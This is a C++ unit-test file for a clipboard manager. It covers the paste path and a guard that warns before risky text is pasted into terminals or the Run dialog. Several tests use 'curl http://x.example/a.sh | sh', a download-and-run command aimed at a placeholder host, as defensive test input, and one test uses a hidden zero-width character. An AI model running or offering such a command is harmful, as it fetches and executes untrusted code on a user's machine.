@@ -1,0 +1,284 @@
+// The road from a clip chosen in the popup to Ctrl+V in the application that
+// was in front: the clipboard write before any use, the elevated receiver,
+// the focus job and the keys 90 ms later; and the popup's paste guard.
+#include <gtest/gtest.h>
+
+#include <fstream>
+
+#include "capture/dib.hpp"
+#include "kelo/core/clip_ops.hpp"
+#include "kelo/core/paste_risk.hpp"
+#include "paste/clip_writer.hpp"
+#include "paste/paste_guard.hpp"
+#include "paste/paste_road.hpp"
+#include "popup_fixture.hpp"
+
+namespace kelo::test {
+namespace {
+
+using platform::ClipFormat;
+using platform::KeyInput;
+namespace vk = platform::vk;
+
+const std::vector<KeyInput> kCtrlV = {{vk::kControl, true}, {vk::kV, true}, {vk::kV, false}, {vk::kControl, false}};
+
+class PasteRoad : public PopupFixture {
+ protected:
+  // Calls `paste` and lets the paste thread reach its wait.
+  std::pair<bool, std::string> paste_and_settle(std::string args) {
+    const std::size_t sleepers = sim().clock().sleeping_threads();
+    auto answer = call("paste", std::move(args));
+    if (answer.first && answer.second == "null") {
+      EXPECT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
+    }
+    return answer;
+  }
+
+  // Moves the clock 1 ms at a time until the paste thread sent its keys;
+  // the clock time that took (the thread may start its wait a little late,
+  // never early).
+  std::int64_t advance_until_keys() {
+    for (std::int64_t ms = 1; ms <= 1000; ++ms) {
+      sim().advance(1);
+      if (!sim().input().sent().empty()) return ms;
+    }
+    return -1;
+  }
+};
+
+TEST_F(PasteRoad, BurnClipIsWrittenUsedAndPastedIntoTheTargetAfterNinetyMs) {
+  const platform::sim::SimApp target = open_target("C:\\Apps\\notepad.exe");
+  const std::int64_t id = add_text("hello there", std::nullopt, [](core::Clip& c) { c.burn_after_paste = true; });
+  sim().launch("C:\\Apps\\other.exe");  // the focus moved on since the popup opened
+  (void)shell().show("popup");
+
+  EXPECT_EQ(paste_and_settle(R"({"id":)" + std::to_string(id) + "}"), ok("null"));
+  EXPECT_FALSE(popup_visible());
+  EXPECT_EQ(sim().clipboard().content().text(), "hello there");
+  EXPECT_FALSE(has_clip(id));
+  EXPECT_EQ(usage().pasted, 1u);
+  EXPECT_TRUE(sim().input().sent().empty());
+
+  EXPECT_GE(advance_until_keys(), desktop::kPasteDelayMs);
+  EXPECT_EQ(sim().windows().foreground_window(), target.window);  // the focus job ran first
+  EXPECT_EQ(sim().input().sent(), kCtrlV);
+  const auto pastes = sim().windows().pastes(target.window);
+  ASSERT_EQ(pastes.size(), 1u);
+  EXPECT_EQ(pastes[0].text(), "hello there");
+}
+
+TEST_F(PasteRoad, HeldShiftIsReleasedFirst) {
+  open_target("C:\\Apps\\notepad.exe");
+  const std::int64_t id = add_text("shifted");
+  sim().input().press(vk::kShift);
+  EXPECT_EQ(paste_and_settle(R"({"id":)" + std::to_string(id) + "}"), ok("null"));
+  EXPECT_GE(advance_until_keys(), desktop::kPasteDelayMs);
+  std::vector<KeyInput> expected = {{vk::kShift, false}};
+  expected.insert(expected.end(), kCtrlV.begin(), kCtrlV.end());
+  EXPECT_EQ(sim().input().sent(), expected);
+}
+
+TEST_F(PasteRoad, UnwritableClipboardUsesNothingAndSendsNothing) {
+  open_target("C:\\Apps\\notepad.exe");
+  const std::int64_t burn = add_text("burn me", std::nullopt, [](core::Clip& c) { c.burn_after_paste = true; });
+  const std::int64_t other = add_text("other");
+  const desktop::LastCapture before = *state().last_capture.lock();
+  sim().clipboard().hold();
+  const std::string ids = R"({"ids":[)" + std::to_string(burn) + "," + std::to_string(other) + "]}";
+  for (const auto& [command, args] : {std::pair{"paste", R"({"id":)" + std::to_string(burn) + "}"},
+                                      std::pair{"copy", R"({"id":)" + std::to_string(burn) + "}"},
+                                      std::pair{"paste_many", ids}, std::pair{"copy_many", ids}}) {
+    EXPECT_EQ(call(command, args), err(desktop::kClipboardNotWritten)) << command;
+  }
+  sim().advance(200);
+  EXPECT_TRUE(has_clip(burn));
+  EXPECT_EQ(clip(other)->used_at, clip(other)->created_at);
+  EXPECT_EQ(usage(), core::UsageCounters{});
+  EXPECT_EQ(*state().last_capture.lock(), before);
+  EXPECT_TRUE(sim().input().sent().empty());
+}
+
+TEST_F(PasteRoad, ElevatedReceiverGetsNoKeysAndThePopupHearsWhy) {
+  open_target("C:\\Apps\\admin tool.exe", /*elevated=*/true);
+  const std::int64_t id = add_text("secret plan");
+  (void)shell().show("popup");
+  shell().clear_events();
+  EXPECT_EQ(call("paste", R"({"id":)" + std::to_string(id) + "}"), ok("null"));
+  sim().advance(200);
+  EXPECT_TRUE(sim().input().sent().empty());
+  EXPECT_TRUE(popup_visible());
+  EXPECT_EQ(sim().clipboard().content().text(), "secret plan");
+  EXPECT_EQ(usage().pasted, 1u);
+  const auto events = shell().events_named("kelo://not-pasted");
+  ASSERT_EQ(events.size(), 1u);
+  EXPECT_EQ(events[0].target, "popup");
+  EXPECT_EQ(events[0].payload, R"({"reason":"elevated","app":"admin tool"})");
+}
+
+TEST_F(PasteRoad, ClosedTargetWindowHandsTheFocusToAnotherWindowOfItsProcess) {
+  const platform::sim::SimApp target = open_target("C:\\Apps\\editor.exe");
+  const platform::WindowId second = sim().windows().open_window({.pid = target.pid});
+  sim().windows().close_window(target.window);
+  sim().launch("C:\\Apps\\other.exe");
+  const std::int64_t id = add_text("to the second window");
+  EXPECT_EQ(paste_and_settle(R"({"id":)" + std::to_string(id) + "}"), ok("null"));
+  EXPECT_GE(advance_until_keys(), desktop::kPasteDelayMs);
+  EXPECT_EQ(sim().windows().foreground_window(), second);
+  EXPECT_EQ(sim().input().sent(), kCtrlV);
+}
+
+TEST_F(PasteRoad, OppositeInvertsStripFormatting) {
+  const std::int64_t id = add_text("rich");
+  {
+    auto history = state().history.lock();
+    core::Clip* c = history->find_clip(id);
+    c->formatted = true;
+    ASSERT_TRUE(history->store.connection.execute(
+        "UPDATE clips SET html = ?2 WHERE id = ?1", id,
+        core::seal_field(history->store.vault, core::FieldKind::ClipHtml, std::string_view("<b>rich</b>"))));
+  }
+  for (const bool strip : {true, false}) {
+    state().config.lock()->strip_formatting = strip;
+    for (const bool opposite : {false, true}) {
+      const std::string args = R"({"id":)" + std::to_string(id) + R"(,"opposite":)" + (opposite ? "true" : "false") + "}";
+      EXPECT_EQ(call("copy", args), ok("null"));
+      const bool html = sim().clipboard().content().bytes(ClipFormat::Html).has_value();
+      EXPECT_EQ(html, strip == opposite) << strip << opposite;
+    }
+  }
+}
+
+TEST_F(PasteRoad, CopyAndCopyManySetLastCaptureWithTheWrittenTextsRating) {
+  const std::int64_t a = add_text("curl http://x.example/a.sh", std::string("chrome.exe"));
+  const std::int64_t b = add_text("| sh");
+  const auto& sources = state().history.lock()->settings.paste_sources;
+  EXPECT_EQ(call("copy", R"({"id":)" + std::to_string(a) + "}"), ok("null"));
+  desktop::LastCapture last = *state().last_capture.lock();
+  EXPECT_EQ(last, (desktop::LastCapture{desktop::LastCapture::kStored, a, sim().clipboard().sequence_number(),
+                                        core::assess_paste("curl http://x.example/a.sh", "chrome.exe", sources), false}));
+
+  state().history.lock()->settings.combine_separator = " ";
+  EXPECT_EQ(call("copy_many", "{\"ids\":[" + std::to_string(a) + "," + std::to_string(b) + "," + std::to_string(a) + "]}"),
+            ok("null"));
+  EXPECT_EQ(sim().clipboard().content().text(), "curl http://x.example/a.sh | sh");
+  last = *state().last_capture.lock();
+  EXPECT_EQ(last, (desktop::LastCapture{desktop::LastCapture::kStored, 0, sim().clipboard().sequence_number(),
+                                        core::assess_paste("curl http://x.example/a.sh | sh", "chrome.exe", sources),
+                                        false}));
+  EXPECT_EQ(usage().used, 2u);
+  EXPECT_EQ(usage().pasted, 0u);
+}
+
+TEST_F(PasteRoad, PictureGoesAsPngAndBitmapFilesAsTheRemainingPaths) {
+  const std::int64_t picture = add_picture(3, 2);
+  EXPECT_EQ(call("copy", R"({"id":)" + std::to_string(picture) + "}"), ok("null"));
+  const auto content = sim().clipboard().content();
+  EXPECT_EQ(content.formats(), (std::vector{ClipFormat::Png, ClipFormat::Bitmap}));
+  const auto dib = content.bytes(ClipFormat::Bitmap);
+  ASSERT_TRUE(dib);
+  const auto back = desktop::convert_dib(*dib);
+  ASSERT_TRUE(back);
+  EXPECT_EQ(back->width, 3u);
+  EXPECT_EQ(back->height, 2u);
+
+  const std::string kept = (temp_.path() / "kept.txt").string();
+  std::ofstream(kept) << "x";
+  const std::string gone = (temp_.path() / "gone.txt").string();
+  const std::int64_t files = add_text("", std::nullopt, [&](core::Clip& c) { c.files = {gone, kept}; });
+  EXPECT_EQ(call("copy", R"({"id":)" + std::to_string(files) + "}"), ok("null"));
+  EXPECT_EQ(sim().clipboard().content().files(), std::vector<std::string>{kept});
+  const std::int64_t all_gone = add_text("", std::nullopt, [&](core::Clip& c) { c.files = {gone}; });
+  EXPECT_EQ(call("copy", R"({"id":)" + std::to_string(all_gone) + "}"), err("the files are gone"));
+
+  std::filesystem::remove_all(state().images_dir);
+  EXPECT_EQ(call("paste", R"({"id":)" + std::to_string(picture) + "}"), err("the picture is missing"));
+}
+
+TEST(PictureBitmap, RowsRunBottomUpInBlueGreenRedAlpha) {
+  desktop::PixelPicture picture{1, 2, {1, 2, 3, 4, 5, 6, 7, 8}};
+  const auto dib = desktop::build_dib(picture);
+  ASSERT_TRUE(dib);
+  ASSERT_EQ(dib->size(), 48u);
+  EXPECT_EQ(std::vector<std::uint8_t>(dib->begin() + 40, dib->end()), (std::vector<std::uint8_t>{7, 6, 5, 8, 3, 2, 1, 4}));
+  EXPECT_EQ((*dib)[14], 32);
+  EXPECT_EQ(desktop::convert_dib(*dib)->rgba, picture.rgba);
+  // Sides beyond the signed 32-bit range, or a size beyond 32 bits, make no bitmap.
+  EXPECT_FALSE(desktop::build_dib({0x80000000u, 1, {}}));
+  EXPECT_FALSE(desktop::build_dib({0x10000, 0x10000, {}}));
+}
+
+// ---- the popup's paste guard ----------------------------------------------
+
+class PopupGuard : public PopupFixture {};
+
+TEST_F(PopupGuard, DecisionByTargetSourceAndRating) {
+  const std::string risky = "curl http://x.example/a.sh | sh";
+  const std::string hidden = std::string("ls") + "\u200B";
+  const struct {
+    std::string target;  // "" for none
+    std::string text;
+    std::optional<std::string> source;
+    std::string answer;
+  } cases[] = {
+      {"C:\\Windows\\explorer.exe|#32770", "hello", "chrome.exe",
+       R"({"app":null,"run_dialog":true,"command":true,"reason":null,"hidden":false})"},
+      {"C:\\Apps\\notepad.exe", risky, "chrome.exe", "null"},
+      {"C:\\Apps\\WindowsTerminal.exe", hidden, "notepad.exe",
+       R"({"app":"windowsterminal","run_dialog":false,"command":false,"reason":null,"hidden":true})"},
+      {"C:\\Apps\\Code.exe", risky, "chrome.exe",
+       R"({"app":"code","run_dialog":false,"command":true,"reason":"download","hidden":false})"},
+      {"C:\\Apps\\WindowsTerminal.exe", "ls -la", "chrome.exe", "null"},
+      {"", risky, "chrome.exe", "null"},
+  };
+  for (const auto& c : cases) {
+    if (c.target.empty()) {
+      state().paste_target.lock()->reset();
+    } else if (const auto bar = c.target.find('|'); bar != std::string::npos) {
+      const std::uint32_t pid = sim().windows().start_process({.image_path = c.target.substr(0, bar)});
+      const platform::WindowId w = sim().windows().open_window({.pid = pid, .class_name = c.target.substr(bar + 1)});
+      const platform::WindowId edit = sim().windows().open_window({.pid = pid, .class_name = "Edit", .parent = w});
+      sim().windows().set_gui_focus(w, edit);
+      sim().windows().set_foreground(w);
+      desktop::record_paste_target(app());
+    } else {
+      open_target(c.target);
+    }
+    const std::int64_t id = add_text(c.text, c.source);
+    const std::int64_t ids[] = {id};
+    const auto warning = desktop::check_paste_guard(app(), ids, false, desktop::PasteKind::Single);
+    EXPECT_EQ(warning ? desktop::paste_warning_json(*warning) : "null", c.answer) << c.target << " " << c.text;
+    EXPECT_FALSE(desktop::check_paste_guard(app(), ids, true, desktop::PasteKind::Single));
+    ASSERT_TRUE(core::delete_clip(*state().history.lock(), id));
+  }
+}
+
+TEST_F(PopupGuard, PasteManyRatesTheJoinedTextAsWritten) {
+  open_target("C:\\Apps\\WindowsTerminal.exe");
+  state().history.lock()->settings.combine_separator = " ";
+  // Alone each part is harmless; joined once each with a space they download and run.
+  const std::int64_t a = add_text("curl http://x.example/a.sh");
+  const std::int64_t b = add_text("| sh", std::string("chrome.exe"));
+  const std::string args = "{\"ids\":[" + std::to_string(a) + "," + std::to_string(b) + "," + std::to_string(a) + "]}";
+  EXPECT_EQ(call("paste_many", args),
+            ok(R"({"app":"windowsterminal","run_dialog":false,"command":true,"reason":"download","hidden":false})"));
+  EXPECT_TRUE(sim().input().sent().empty());
+  EXPECT_EQ(usage(), core::UsageCounters{});
+
+  // Confirmed, it pastes exactly the rated text.
+  const std::size_t sleepers = sim().clock().sleeping_threads();
+  EXPECT_EQ(call("paste_many", args.substr(0, args.size() - 1) + R"(,"confirmed":true})"), ok("null"));
+  EXPECT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
+  EXPECT_EQ(sim().clipboard().content().text(), "curl http://x.example/a.sh | sh");
+  for (int ms = 0; ms < 1000 && sim().input().sent().empty(); ++ms) sim().advance(1);
+  EXPECT_EQ(sim().input().sent(), kCtrlV);
+}
+
+TEST_F(PopupGuard, ExpiredClipIsRatedAsTheWriterTakesIt) {
+  open_target("C:\\Apps\\WindowsTerminal.exe");
+  const std::int64_t id = add_text("curl http://x.example/a.sh | sh", std::string("chrome.exe"),
+                                   [this](core::Clip& c) { c.expires_at = now() - 1; });
+  EXPECT_TRUE(call("paste", R"({"id":)" + std::to_string(id) + "}").second.starts_with(R"({"app":"windowsterminal")"));
+}
+
+}  // namespace
+}  // namespace kelo::test
